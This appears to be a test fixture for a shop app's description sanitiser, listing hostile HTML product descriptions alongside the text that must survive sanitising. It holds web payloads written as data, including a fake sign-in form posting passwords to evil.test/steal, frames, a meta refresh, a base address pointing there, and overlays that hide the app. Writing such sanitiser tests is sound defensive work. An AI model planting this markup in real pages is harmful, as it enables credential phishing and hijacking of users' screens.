/**
 * Product descriptions a hostile or careless shop could publish, each with the text that must
 * still show. The description sanitiser's tests and the product page's browser test share them.
 */
export const hostileDescriptions = [
  { kind: 'a style sheet hiding the ADD button', html: '<style>.product-add, ion-button { display: none !important }</style><p>Soft leather</p>', text: 'Soft leather' },
  { kind: 'a fixed overlay over the whole app', html: '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Sale! Tap here</div>', text: 'Sale! Tap here' },
  {
    kind: 'a password form posting elsewhere',
    html: '<form action="https://evil.test/steal" method="post"><p>Sign in again</p><input type="password" name="pw"><button type="submit">Log in</button></form>',
    text: 'Sign in again',
  },
  { kind: 'the page\'s own class and id', html: '<p class="product-add" id="root">Copied class</p>', text: 'Copied class' },
  { kind: 'a huge SVG', html: '<svg width="5000" height="5000"><rect width="5000" height="5000"/></svg><p>After the picture</p>', text: 'After the picture' },
  { kind: 'MathML', html: '<math><mi>x</mi></math><p>Formula</p>', text: 'Formula' },
  { kind: 'frames and embedded objects', html: '<iframe src="https://evil.test/"></iframe><object data="https://evil.test/x"></object><embed src="https://evil.test/y"><p>Framed</p>', text: 'Framed' },
  { kind: 'a style sheet link, a refresh and a base address', html: '<link rel="stylesheet" href="https://evil.test/x.css"><meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/"><p>Head things</p>', text: 'Head things' },
  { kind: 'an open dialog and a select', html: '<dialog open>Win a prize</dialog><select><option>1</option></select><p>Choose</p>', text: 'Choose' },
  { kind: 'a huge picture of the shop', html: '<img src="uploads/banner.jpg" width="5000" height="5000" alt="Banner"><p>Big picture</p>', text: 'Big picture' },
  { kind: 'a word too long for the screen', html: `<h1>${'W'.repeat(300)}</h1>`, text: 'WWWW' },
  { kind: 'an autoplaying video', html: '<video autoplay src="https://evil.test/v.mp4"></video><p>Watch</p>', text: 'Watch' },
];
